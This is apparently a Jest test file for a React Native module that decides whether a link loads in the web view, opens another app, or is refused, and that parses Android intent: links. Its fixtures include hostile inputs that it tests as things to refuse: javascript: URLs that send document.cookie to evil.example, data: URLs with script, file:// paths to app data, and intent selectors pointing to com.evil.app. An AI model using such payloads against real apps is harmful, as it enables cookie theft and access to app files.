import { Linking } from 'react-native';

import { noAppOpens } from '../../../../../jest/nativeModules';
import {
  addressKind,
  isNoAppRejection,
  isWebAddress,
  openOutsideWebView,
  parseIntentUrl,
  schemeOf,
  type AddressKind,
  type IntentLink,
} from '../externalLinks';

// Linking.openURL and loadInWebView are shared between tests, so calls left from one test would
// break the next one's "not called" checks.
beforeEach(() => jest.clearAllMocks());

describe('what an address is: the web view, another app, or nowhere', () => {
  const webView: AddressKind = { kind: 'webView' };
  const otherApp: AddressKind = { kind: 'otherApp' };
  const refused = (scheme: string, wrapped?: string): AddressKind =>
    wrapped === undefined ? { kind: 'refused', scheme } : { kind: 'refused', scheme, wrapped };
  const intentTo = (data: string, scheme: string) => `intent:${data}#Intent;scheme=${scheme};end`;
  test.each<[string, AddressKind]>([
    ['https://portal.test/trips', webView],
    ['HTTP://127.0.0.1:8085/x', webView],
    ['about:blank', webView],
    ['ABOUT:blank', webView],
    ['ABOUT:BLANK', refused('about')],
    ['about:blank#x', refused('about')],
    ['about:blank?', refused('about')],
    ['about:blank/', refused('about')],
    ['about:srcdoc', refused('about')],
    ['about:version', refused('about')],
    ['tel:+33199001234', otherApp],
    ['mailto:dispatch@example.com', otherApp],
    ['sms:+33639981234?body=hello', otherApp],
    ['geo:45.76,4.83', otherApp],
    ['market://details?id=com.example.scanner', otherApp],
    ['navapp://route?to=lyon', otherApp],
    ['javascript:location="https://evil.example"', refused('javascript')],
    ['JavaScript:alert(1)', refused('javascript')],
    ['JAVASCRIPT:alert(1)', refused('javascript')],
    [' javascript:alert(1)', refused('unknown')],
    ['java\tscript:alert(1)', refused('unknown')],
    [' https://portal.test/', refused('unknown')],
    ['+33465711234', refused('unknown')],
    ['', refused('unknown')],
    ['file:///sdcard/a.html', refused('file')],
    ['FILE:///data/data/x', refused('file')],
    ['content://media/external/images/1', refused('content')],
    ['data:text/html,<script>alert(1)</script>', refused('data')],
    ['blob:https://portal.test/3f2a', refused('blob')],
    ['filesystem:https://portal.test/temporary/a', refused('filesystem')],
    ['intent://scan/#Intent;scheme=zxing;package=com.example.scanner;end', otherApp],
    ['intent://scan/#Intent;package=com.example.scanner;end', otherApp],
    ['intent://portal.test/x#Intent;scheme=https;end', otherApp],
    [intentTo('///data/data/com.example/a', 'file'), refused('intent', 'file')],
    [intentTo('///data/data/com.example/a', 'FILE'), refused('intent', 'file')],
    [intentTo('//media/external/images/1', 'content'), refused('intent', 'content')],
    [intentTo('alert(1)', 'javascript'), refused('intent', 'javascript')],
    [intentTo('text/html,x', 'data'), refused('intent', 'data')],
    [intentTo('https://portal.test/3f2a', 'blob'), refused('intent', 'blob')],
    [intentTo('https://portal.test/temporary/a', 'filesystem'), refused('intent', 'filesystem')],
    [intentTo('srcdoc', 'about'), refused('intent', 'about')],
    [intentTo('blank', 'about'), refused('intent', 'about')],
    [intentTo('//x', 'intent'), refused('intent', 'intent')],
    ['intent:file:///sdcard/a.html#Intent;end', refused('intent', 'file')],
    ['intent:javascript:alert(1)#Intent;end', refused('intent', 'javascript')],
    [intentTo('portal.test', 'https'), refused('intent', 'https')],
    ['intent://scan/#Intent;scheme=zxing', refused('intent')],
  ])('%s: %p', (url, kind) => {
    expect(addressKind(url)).toEqual(kind);
  });
});

describe('a web address, which a new window or an app link fallback may load', () => {
  // Stricter than the table above: the two slashes are required, so https:portal.test fails here
  // although staysInWebView accepts its prefix, and about:blank is no web address either.
  test.each<[string, boolean]>([
    ['https://portal.test/scan', true],
    ['HTTPS://PORTAL.TEST/', true],
    ['http://127.0.0.1/x', true],
    ["javascript:location='https://evil.example/?'+document.cookie", false],
    ['data:text/html,https://evil.example', false],
    ['https:portal.test', false],
    ['about:blank', false],
    ['ftp://files.example/a', false],
  ])('%s: %p', (url, web) => {
    expect(isWebAddress(url)).toBe(web);
  });
});

describe('an intent: link, read as Android reads it', () => {
  const link = (fields: Partial<IntentLink>): IntentLink => ({
    dataUrl: null,
    dataScheme: null,
    packageName: null,
    fallbackUrl: null,
    ...fields,
  });
  const zxing = { dataUrl: 'zxing://scan/', dataScheme: 'zxing' };
  const scanner = 'com.example.scanner';
  const fallback = (value: string) =>
    `intent://scan/#Intent;scheme=zxing;package=${scanner};S.browser_fallback_url=${value};end`;
  test.each<[string, string, IntentLink | null]>([
    [
      'scheme and package',
      `intent://scan/#Intent;scheme=zxing;package=${scanner};end`,
      link({ ...zxing, packageName: scanner }),
    ],
    ['scheme only', 'intent://scan/#Intent;scheme=zxing;end', link(zxing)],
    [
      'package only: no address to open',
      `intent://scan/#Intent;package=${scanner};end`,
      link({ packageName: scanner }),
    ],
    [
      'a scheme in capitals: the scheme is compared in lower case, the address kept as written',
      'intent://scan/#Intent;scheme=ZXing;end',
      link({ dataUrl: 'ZXing://scan/', dataScheme: 'zxing' }),
    ],
    [
      'an encoded scheme',
      'intent://scan/#Intent;scheme=zx%69ng;end',
      link(zxing),
    ],
    [
      'no data, a scheme: the scheme alone',
      'intent:#Intent;scheme=zxing;end',
      link({ dataUrl: 'zxing:', dataScheme: 'zxing' }),
    ],
    [
      'the data names its own scheme',
      'intent:tel:+33199001234#Intent;end',
      link({ dataUrl: 'tel:+33199001234', dataScheme: 'tel' }),
    ],
    [
      'a query in the data',
      'intent://route?to=lyon#Intent;scheme=navapp;end',
      link({ dataUrl: 'navapp://route?to=lyon', dataScheme: 'navapp' }),
    ],
    [
      'scheme https: a web address',
      'intent://portal.test/scan?id=2#Intent;scheme=https;package=com.example.browser;end',
      link({
        dataUrl: 'https://portal.test/scan?id=2',
        dataScheme: 'https',
        packageName: 'com.example.browser',
      }),
    ],
    [
      'an https fallback',
      fallback(encodeURIComponent('https://portal.test/scan')),
      link({ ...zxing, packageName: scanner, fallbackUrl: 'https://portal.test/scan' }),
    ],
    [
      'a script fallback that names a web address',
      fallback(encodeURIComponent("javascript:location='https://evil.example/?'+document.cookie")),
      link({ ...zxing, packageName: scanner }),
    ],
    [
      'a file fallback',
      fallback(encodeURIComponent('file:///sdcard/a.html')),
      link({ ...zxing, packageName: scanner }),
    ],
    [
      'a fallback that cannot be decoded',
      fallback('%E0%A4%A'),
      link({ ...zxing, packageName: scanner }),
    ],
    [
      "a fallback's name encoded, as Android decodes an extra's name",
      'intent://scan/#Intent;scheme=zxing;S.browser%5Ffallback_url=https%3A%2F%2Fportal.test%2F;end',
      link({ ...zxing, fallbackUrl: 'https://portal.test/' }),
    ],
    [
      'no scheme: no app address, the fallback alone',
      'intent://scan/#Intent;S.browser_fallback_url=https%3A%2F%2Fportal.test%2F;end',
      link({ fallbackUrl: 'https://portal.test/' }),
    ],
    [
      'a component, an action, a category, flags and extras are read past',
      'intent://scan/#Intent;scheme=zxing;action=android.intent.action.CALL;' +
        'category=android.intent.category.BROWSABLE;component=com.example/.Secret;' +
        'launchFlags=0x10008000;S.token=abc;B.admin=true;i.count=3;end',
      link(zxing),
    ],
    [
      "a selector: its fields are another intent's, and dropped",
      `intent://scan/#Intent;scheme=zxing;SEL;package=com.evil.app;scheme=file;` +
        'S.browser_fallback_url=https%3A%2F%2Fevil.example%2F;end',
      link(zxing),
    ],
    [
      'a field given twice: the last one counts, as Android sets it again',
      'intent://scan/#Intent;scheme=zxing;package=com.a.b;package=com.c.d;end',
      link({ ...zxing, packageName: 'com.c.d' }),
    ],
    ['a package that is not a package name', fallback('x').replace(scanner, 'com..x'), link(zxing)],
    ['a package of one part', 'intent://scan/#Intent;scheme=zxing;package=scanner;end', link(zxing)],
    [
      'a package with a store address in it',
      'intent://scan/#Intent;scheme=zxing;package=com.a%26referrer%3Dx;end',
      link(zxing),
    ],
    [
      'a package part that starts with a digit',
      'intent://scan/#Intent;scheme=zxing;package=com.1example;end',
      link(zxing),
    ],
    ['after end, nothing is read', 'intent://scan/#Intent;scheme=zxing;end;package=com.a.b', link(zxing)],
    ['not an intent address', 'zxing://scan/', null],
    ['an address that only names an intent later', 'zxing://scan/?intent:#Intent;scheme=tel;end', null],
    ['no end', 'intent://scan/#Intent;scheme=zxing;', null],
    ['no fields at all', 'intent://scan/', null],
    ['the old format, a fragment that is not #Intent;', 'intent://scan/#action=x;end', null],
    ['a fragment that is #Intent; in other letters', 'intent://scan/#intent;scheme=zxing;end', null],
    ["a '#' after the fields", 'intent://scan/#Intent;scheme=zxing;end#x', null],
    ['an unknown field', 'intent://scan/#Intent;scheme=zxing;x.y=1;end', null],
    ['a field without a value', 'intent://scan/#Intent;scheme;end', null],
    ['a scheme that is no scheme', 'intent://scan/#Intent;scheme=zx%3Aing;end', null],
    ['a scheme that does not decode', 'intent://scan/#Intent;scheme=%E0%A4%A;end', null],
  ])('%s', (_, url, read) => {
    expect(parseIntentUrl(url)).toEqual(read);
  });
});

// A scheme is a letter and at most 31 more characters before the colon, so forty letters give
// "unknown", as does a bare number without a colon.
test.each<[string, string]>([
  ['tel:+33199001234', 'tel'],
  ['MAILTO:x@example.com', 'mailto'],
  ['+33465711234', 'unknown'],
  [`${'a'.repeat(40)}:x`, 'unknown'],
])('the log names %s by its scheme %s', (url, scheme) => {
  expect(schemeOf(url)).toBe(scheme);
});

describe("the system's answer that no app opens an address", () => {
  const url = 'navapp://route?to=lyon';
  test.each<[string, unknown, boolean]>([
    ["the system's no-app answer", noAppOpens(url), true],
    [
      'no app, with the intent flags the system prints',
      new Error(
        `Could not open URL '${url}': No Activity found to handle Intent { act=android.intent.action.VIEW dat=navapp://route/... flg=0x10000000 }`,
      ),
      true,
    ],
    [
      'another failure, for an address that says "No Activity found"',
      new Error(
        `Could not open URL '${url}#No Activity found to handle Intent': Permission Denial: starting Intent`,
      ),
      false,
    ],
    [
      "another failure, the page's address saying it after the system's part",
      new Error(`Could not open URL '${url}': Permission Denial: No Activity found to handle Intent`),
      false,
    ],
    ["the no-app answer for another address", noAppOpens('tel:+33199001234'), false],
    ['the no-app answer for another address as long', noAppOpens('navapp://route?to=nice'), false],
    ['the system\'s text alone, without the call\'s', new Error('No Activity found to handle Intent'), false],
    ['a rejection that is not an error', `Could not open URL '${url}': No Activity found to handle Intent`, false],
  ])('%s: %p', (_, rejection, noApp) => {
    expect(isNoAppRejection(rejection, url)).toBe(noApp);
  });

  test("a page's address that says \"No Activity found\" does not choose the log line", () => {
    const tricky = 'navapp://x?No%20Activity%20found';
    const rejection = new Error(
      `Could not open URL '${tricky}: No Activity found to handle Intent': Permission Denial`,
    );
    expect(isNoAppRejection(rejection, `${tricky}: No Activity found to handle Intent`)).toBe(false);
  });
});

describe('handing an address to another app', () => {
  const loadInWebView = jest.fn();
  let warn: jest.SpyInstance;
  let error: jest.SpyInstance;
  // Both console methods are silenced and recorded: notices arrive through warn, failures through
  // error.
  beforeEach(() => {
    warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
    error = jest.spyOn(console, 'error').mockImplementation(() => {});
  });
  afterEach(() => jest.restoreAllMocks());

  test("opens any app's scheme with the system's implicit intent, asking nothing first", async () => {
    await openOutsideWebView('navapp://route?to=lyon', loadInWebView);
    expect(Linking.openURL).toHaveBeenCalledWith('navapp://route?to=lyon');
    expect(Linking.canOpenURL).not.toHaveBeenCalled();
    expect(loadInWebView).not.toHaveBeenCalled();
    // Joining both lists shows in one check that a successful hand-off logs nothing at all.
    expect([...warn.mock.calls, ...error.mock.calls]).toEqual([]);
  });

  const scanner = 'com.example.scanner';
  const store = `market://details?id=${scanner}`;
  const portalScan = 'https://portal.test/scan';
  const withFallback = (fields: string) =>
    `intent://scan/#Intent;${fields}S.browser_fallback_url=https%3A%2F%2Fportal.test%2Fscan;end`;
  const noApp = (url: string) => () => Promise.reject(noAppOpens(url));
  const fails = (failure: Error) => () => Promise.reject(failure);
  type Answer = () => Promise<void>;
  test.each<[string, string, Answer[], string[], string | null, string[], string[]]>([
    [
      'no app: a notice that names the scheme',
      'navapp://route?to=lyon',
      [noApp('navapp://route?to=lyon')],
      ['navapp://route?to=lyon'],
      null,
      ['No app on this phone opens navapp: links'],
      [],
    ],
    [
      'another failure without a fallback: logged by its kind only',
      'tel:+33199001234',
      [fails(new Error("Could not open URL 'tel:+33199001234': Permission Denial"))],
      ['tel:+33199001234'],
      null,
      [],
      ['Opening a tel: link failed (Error)'],
    ],
    [
      'an intent with scheme and package: its address, whichever app takes it',
      `intent://scan/#Intent;scheme=zxing;package=${scanner};end`,
      [],
      ['zxing://scan/'],
      null,
      [],
      [],
    ],
    [
      'an intent with scheme only',
      'intent://scan/#Intent;scheme=zxing;end',
      [],
      ['zxing://scan/'],
      null,
      [],
      [],
    ],
    [
      'an intent with a component, a selector, extras and flags: its address alone',
      'intent://scan/#Intent;scheme=zxing;component=com.example/.Admin;launchFlags=0x3;' +
        'S.token=abc;i.n=1;SEL;package=com.evil.app;end',
      [],
      ['zxing://scan/'],
      null,
      [],
      [],
    ],
    [
      'an intent with scheme https: the web page loads in the portal, not in the browser',
      'intent://portal.test/scan#Intent;scheme=https;package=com.example.browser;end',
      [],
      [],
      portalScan,
      [],
      [],
    ],
    [
      'no app for an intent link: its web fallback loads in the portal',
      withFallback(`scheme=zxing;package=${scanner};`),
      [noApp('zxing://scan/')],
      ['zxing://scan/'],
      portalScan,
      [],
      [],
    ],
    [
      'another failure: logged by its kind, and the fallback still loads',
      withFallback('scheme=zxing;'),
      [fails(new TypeError('Permission Denial: starting Intent { dat=zxing://scan/ }'))],
      ['zxing://scan/'],
      portalScan,
      [],
      ['Opening a zxing: link failed (TypeError)'],
    ],
    [
      'another failure, no fallback, no package: logged by its kind only, no notice',
      'intent://scan/#Intent;scheme=zxing;end',
      [fails(new Error("Could not open URL 'zxing://scan/': Permission Denial"))],
      ['zxing://scan/'],
      null,
      [],
      ['Opening a zxing: link failed (Error)'],
    ],
    [
      'no app, no fallback, a package: its store page',
      `intent://scan/#Intent;scheme=zxing;package=${scanner};end`,
      [noApp('zxing://scan/')],
      ['zxing://scan/', store],
      null,
      [],
      [],
    ],
    [
      'no app, a script fallback, a package: its store page, never the script',
      `intent://scan/#Intent;scheme=zxing;package=${scanner};S.browser_fallback_url=javascript%3Aalert(1);end`,
      [noApp('zxing://scan/')],
      ['zxing://scan/', store],
      null,
      [],
      [],
    ],
    [
      'no app, no store on the phone: one notice',
      `intent://scan/#Intent;scheme=zxing;package=${scanner};end`,
      [noApp('zxing://scan/'), noApp(store)],
      ['zxing://scan/', store],
      null,
      ['No app on this phone opens market: links'],
      [],
    ],
    [
      'no app, no fallback, no package: one notice',
      'intent://scan/#Intent;scheme=zxing;end',
      [noApp('zxing://scan/')],
      ['zxing://scan/'],
      null,
      ['No app on this phone opens zxing: links'],
      [],
    ],
    [
      'no app, a package name that is not one: one notice, no store page',
      'intent://scan/#Intent;scheme=zxing;package=com.x%26id%3Devil;end',
      [noApp('zxing://scan/')],
      ['zxing://scan/'],
      null,
      ['No app on this phone opens zxing: links'],
      [],
    ],
    [
      'a package and no scheme: the store page, which offers to open the app when it is there',
      `intent://scan/#Intent;package=${scanner};end`,
      [],
      [store],
      null,
      [],
      [],
    ],
    [
      'a package, no scheme, an https fallback: the fallback',
      withFallback(`package=${scanner};`),
      [],
      [],
      portalScan,
      [],
      [],
    ],
    [
      'neither an address, nor a fallback, nor a package: one notice',
      'intent://scan/#Intent;action=android.intent.action.VIEW;end',
      [],
      [],
      null,
      ['No app on this phone opens intent: links'],
      [],
    ],
    ['an intent link to a file: nothing at all', 'intent:///sdcard/a#Intent;scheme=file;end', [], [], null, [], []],
    ['a malformed intent link: nothing at all', 'intent://scan/#Intent;scheme=zxing', [], [], null, [], []],
    ['a file address: nothing at all', 'file:///sdcard/a.html', [], [], null, [], []],
  ])('%s', async (_, url, answers, opened, loaded, notices, failures) => {
    for (const answer of answers) jest.mocked(Linking.openURL).mockImplementationOnce(answer);
    await openOutsideWebView(url, loadInWebView);
    expect(jest.mocked(Linking.openURL).mock.calls).toEqual(opened.map((address) => [address]));
    expect(loadInWebView.mock.calls).toEqual(loaded === null ? [] : [[loaded]]);
    expect(warn.mock.calls).toEqual(notices.map((line) => [line]));
    expect(error.mock.calls).toEqual(failures.map((line) => [line]));
  });
});
